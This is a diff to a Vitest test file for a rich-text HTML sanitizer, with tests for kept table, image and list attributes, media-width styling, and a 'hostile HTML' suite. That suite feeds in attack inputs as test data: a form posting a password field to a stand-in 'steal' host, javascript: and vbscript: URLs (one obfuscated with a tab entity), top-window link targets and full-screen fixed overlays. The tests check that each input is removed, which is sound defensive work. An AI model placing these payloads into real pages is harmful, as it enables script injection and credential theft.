@@ -1,6 +1,6 @@
 // @vitest-environment jsdom
 import { describe, expect, it } from 'vitest'
-import { FIT_MEDIA_STYLE, fitMediaWidth, sanitizeRichText } from './richtext'
+import { FIT_MEDIA_STYLE, sanitizeRichText } from './richtext'
 
 function parse(html: string): HTMLElement {
   const box = document.createElement('div')
@@ -53,22 +53,93 @@ describe('sanitizeRichText', () => {
   })
 })
 
-describe('fitMediaWidth', () => {
-  const style = `style="${FIT_MEDIA_STYLE}"`
+describe('presentational attributes', () => {
+  const fixture = [
+    '<table width="100%" border="1"><tr><td colspan="2" align="center" valign="top" bgcolor="#eee">合计</td></tr></table>',
+    '<img src="/static/a.png" width="320" height="180" alt="图">',
+    '<ol start="3" type="a"><li>三</li></ol>',
+    '<font color="red" size="4">红</font>',
+    '<a href="detail.html?id=2">相对</a>',
+  ].join('')
 
-  it.each([
-    ['a picture', '<img src="a.png">', `<img ${style} src="a.png">`],
-    ['a video', '<video src="v.mp4"></video>', `<video ${style} src="v.mp4"></video>`],
-    ['tags in any letter case', '<IMG src="a"><Video src="v">', `<IMG ${style} src="a"><Video ${style} src="v">`],
-    ['a tag with a style of its own: the inserted one stands first', '<img style="width:900px" src="a">', `<img ${style} style="width:900px" src="a">`],
-    ['nothing else', '<imgx><p>img</p><videos>', '<imgx><p>img</p><videos>'],
-    ['the empty text', '', ''],
-  ])('%s', (_name, html, expected) => {
-    expect(fitMediaWidth(html)).toBe(expected)
+  it('keep sizes, alignment, colours, list starts and relative addresses', () => {
+    const box = parse(sanitizeRichText(fixture))
+    const attrs = (selector: string) => {
+      const el = box.querySelector(selector) as Element
+      return Object.fromEntries(el.getAttributeNames().map((n) => [n, el.getAttribute(n)]))
+    }
+    expect(attrs('table')).toEqual({ width: '100%', border: '1' })
+    expect(attrs('td')).toEqual({ colspan: '2', align: 'center', valign: 'top', bgcolor: '#eee' })
+    expect(attrs('img')).toEqual({ src: '/static/a.png', width: '320', height: '180', alt: '图' })
+    expect(attrs('ol')).toEqual({ start: '3', type: 'a' })
+    expect(attrs('font')).toEqual({ color: 'red', size: '4' })
+    expect(box.querySelector('a')?.getAttribute('href')).toBe('detail.html?id=2')
+  })
+})
+
+describe('hostile HTML', () => {
+  it.each<[string, string, (box: HTMLElement) => void]>([
+    ['a form cannot send typed fields away',
+      '<form action="https://elsewhere.test/steal" method="post"><input name="pwd"><textarea>x</textarea><select><option>1</option></select><button formaction="https://elsewhere.test/b">提交</button></form>',
+      (box) => {
+        expect(box.querySelector('form, input, textarea, select, option, button')).toBeNull()
+        expect(box.innerHTML).not.toContain('elsewhere')
+      }],
+    ['an SVG link opens outside the app',
+      '<svg><a href="https://x.test/s"><text>一</text></a><a xlink:href="https://x.test/x"><text>二</text></a></svg>',
+      (box) => {
+        const links = [...box.querySelectorAll('svg a')]
+        expect(links).toHaveLength(2)
+        expect(links.every((a) => a.getAttribute('target') === '_blank' && a.getAttribute('rel') === 'noopener noreferrer')).toBe(true)
+      }],
+    ['an SVG link to a script loses its address',
+      '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a><a href="java&#9;script:alert(1)"><text>y</text></a></svg>',
+      (box) => {
+        expect(box.innerHTML).not.toMatch(/javascript/i)
+      }],
+    ['an image-map area opens outside the app',
+      '<map name="m"><area href="https://x.test/a" target="_top" shape="rect" coords="0,0,9,9"></map>',
+      (box) => {
+        expect(box.querySelector('area')?.getAttribute('target')).toBe('_blank')
+      }],
+    ['a link aimed at the app window opens outside it', '<a href="https://x.test/" target="_top">顶</a>', (box) => {
+      expect(box.querySelector('a')?.getAttribute('target')).toBe('_blank')
+    }],
+    ['fixed and sticky elements stay in the text', '<div style="position:fixed;top:0;left:0;z-index:99999;width:100%">盖</div><p style="position: STICKY !important;color:red">粘</p><span style="position:relative">留</span>', (box) => {
+      const [fixed, sticky, relative] = [...box.querySelectorAll<HTMLElement>('div, p, span')]
+      expect(fixed?.style.position).toBe('')
+      expect(fixed?.style.width).toBe('100%')
+      expect(sticky?.style.position).toBe('')
+      expect(sticky?.style.color).toBe('red')
+      expect(relative?.style.position).toBe('relative')
+    }],
+    ['unsafe schemes in every address attribute', '<img src="vbscript:x"><video poster="javascript:x" src="data:video/mp4,x"></video><img srcset="javascript:x 1x"><blockquote cite="javascript:x">q</blockquote>', (box) => {
+      expect(box.innerHTML).not.toMatch(/vbscript|javascript|data:/i)
+    }],
+  ])('%s', (_name, html, check) => {
+    check(parse(sanitizeRichText(html)))
+  })
+})
+
+describe('media width', () => {
+  const fit = (html: string) => parse(sanitizeRichText(html, { fitMedia: true }))
+
+  it('gives pictures and videos the page-width style, in place of their own', () => {
+    const box = fit('<img style="width:900px" src="https://x.test/a.png"><VIDEO src="https://x.test/v.mp4"></VIDEO><p style="color:red">t</p>')
+    expect(box.querySelector('img')?.getAttribute('style')).toBe(FIT_MEDIA_STYLE)
+    expect(box.querySelector('video')?.getAttribute('style')).toBe(FIT_MEDIA_STYLE)
+    expect(box.querySelector('p')?.getAttribute('style')).toBe('color:red')
   })
 
-  it('keeps the inserted style once the text is sanitised', () => {
-    const img = parse(sanitizeRichText(fitMediaWidth('<img style="width:900px" src="https://x.test/a.png">'))).querySelector('img')
-    expect(img?.getAttribute('style')).toBe(FIT_MEDIA_STYLE)
+  it('leaves text and attributes that contain "<img" as they are', () => {
+    const box = fit('<p title="<img src=x>">看 &lt;img&gt; 标签</p><a href="https://x.test/?q=<img">链</a>')
+    expect(box.querySelector('p')?.getAttribute('title')).toBe('<img src=x>')
+    expect(box.querySelector('p')?.textContent).toBe('看 <img> 标签')
+    expect(box.querySelector('a')?.getAttribute('href')).toBe('https://x.test/?q=<img')
+    expect(box.querySelector('img')).toBeNull()
+  })
+
+  it('is off unless asked for', () => {
+    expect(parse(sanitizeRichText('<img src="a.png">')).querySelector('img')?.hasAttribute('style')).toBe(false)
   })
 })
